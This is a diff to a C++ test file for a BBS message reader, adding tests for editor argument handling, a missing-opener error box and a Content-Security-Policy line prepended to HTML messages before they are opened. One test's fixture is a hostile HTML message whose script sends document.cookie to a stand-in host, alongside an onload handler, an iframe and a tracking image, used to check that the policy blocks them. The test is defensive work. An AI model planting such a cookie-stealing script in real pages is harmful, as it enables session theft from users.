@@ -10,6 +10,7 @@
 #include "common/window_messages.h"
 #include "lister/lister_texts.h"
 #include "tests/lister/lister_command_fakes.h"
+#include "tests/support/scoped_env.h"
 #include "tests/support/temp_dir.h"
 
 namespace {
@@ -181,6 +182,15 @@ TEST_F(MessageCommandsTest, ReadStartsTheEditorOrShowsTheBox) {
     EXPECT_EQ(Statuses(), "RN");
     commands.CmReadMsg({});
     EXPECT_EQ(dialogs.shown.back(), (Box{"No Msg Is Selected !", "QIMWIN", BoxIcon::Stop}));
+
+    // A read editor stored with options: its words, then the message.
+    spawns.started = true;
+    spawns.spawned.clear();
+    Write(Key::BbsReadEditor, "\"/opt/DOS Edit/dosedit\" --read-only -c 437");
+    commands.CmReadMsg(Rows({5}));
+    EXPECT_EQ(
+        spawns.spawned,
+        (std::vector<Argv>{{"/opt/DOS Edit/dosedit", "--read-only", "-c", "437", "bbs/5.msg"}}));
 }
 
 TEST_F(MessageCommandsTest, AnHtmlMessageIsShownFromItsHtmlLine) {
@@ -190,7 +200,7 @@ TEST_F(MessageCommandsTest, AnHtmlMessageIsShownFromItsHtmlLine) {
     Message(7, "x\r\n<html>\r\nb\r\n");
     commands.CmReadMsg(Rows({7}));
     const std::string pagePath = "HTML/temp.htm";
-    EXPECT_EQ(test::Bytes(pagePath), "<html>\r\nb\r\n");
+    EXPECT_EQ(test::Bytes(pagePath), std::string(HTML_PAGE_POLICY) + "<html>\r\nb\r\n");
     const Argv page{"xdg-open", (fs::current_path() / pagePath).string()};
     EXPECT_EQ(spawns.spawned, (std::vector<Argv>{page}));
     EXPECT_EQ(Statuses(), "R");
@@ -204,15 +214,49 @@ TEST_F(MessageCommandsTest, AnHtmlMessageIsShownFromItsHtmlLine) {
     EXPECT_FALSE(fs::exists(pagePath));
     EXPECT_TRUE(spawns.spawned.empty());
     EXPECT_EQ(Statuses(), "R");
+
+    // No desktop opener: a box says so, and the message is read all the same.
+    Write(Key::HtmlFilter, "0");
+    ASSERT_TRUE(list.WriteRecordAt(list.ItemOffset(0), html));
+    spawns.started = false;
+    fs::create_directory("empty");
+    const test::ScopedEnv path({{"PATH", (dir.path() + "/empty").c_str()}});
+    commands.CmReadMsg(Rows({7}));
+    EXPECT_EQ(dialogs.shown, (std::vector<Box>{{"Can't Open The File: xdg-open Is Missing !\n "
+                                                "Install The Package xdg-utils",
+                                                "QIMBBS", BoxIcon::Stop}}));
+    EXPECT_EQ(Statuses(), "R");
+}
+
+TEST_F(MessageCommandsTest, AnHtmlPageRunsNoScriptAndLoadsNothingButKeepsTheLines) {
+    INDEXREC html = Record(8, 'N');
+    html.HtmlFlag = MSG_HTML_FLAG;
+    Open({html});
+    const std::string lines =
+        "<HTML><head><script>document.location='http://qq9zzz.example/'+document.cookie"
+        "</script></head>\r\n"
+        "<body style=\"color:red\" onload=\"alert(1)\"><iframe src=\"http://x.example/\">"
+        "</iframe>\r\n"
+        "<img src=\"http://x.example/track.gif\"><img src=\"data:image/png;base64,AAAA\">\r\n"
+        "Gr\x81\xE1"
+        "e</body></HTML>\r\n";
+    Message(8, "R:240305/0907Z @:QQ9BBS\r\nFrom: QQ1AA\r\n\r\n" + lines);
+    commands.CmReadMsg(Rows({8}));
+    EXPECT_EQ(test::Bytes("HTML/temp.htm"),
+              "<meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'; "
+              "style-src 'unsafe-inline'; img-src data:; form-action 'none'; base-uri "
+              "'none'\">\r\n" +
+                  lines);
 }
 
 TEST_F(MessageCommandsTest, ExtractAndQuoteHelpers) {
     Message(1, "head\r\nnot <html> here\r\n<HtMl><body>\r\nrest\r\n<html>again");
     ASSERT_TRUE(ExtractHtml("bbs/1.msg", "page.htm"));
-    EXPECT_EQ(test::Bytes("page.htm"), "<HtMl><body>\r\nrest\r\n<html>again");
+    const std::string policy(HTML_PAGE_POLICY);
+    EXPECT_EQ(test::Bytes("page.htm"), policy + "<HtMl><body>\r\nrest\r\n<html>again");
     Message(2, "no page\r\n");
     ASSERT_TRUE(ExtractHtml("bbs/2.msg", "page.htm"));
-    EXPECT_EQ(test::Bytes("page.htm"), "");
+    EXPECT_EQ(test::Bytes("page.htm"), policy);
     EXPECT_FALSE(ExtractHtml("bbs/none.msg", "page.htm"));
 
     const std::string longLine(600, 'L');
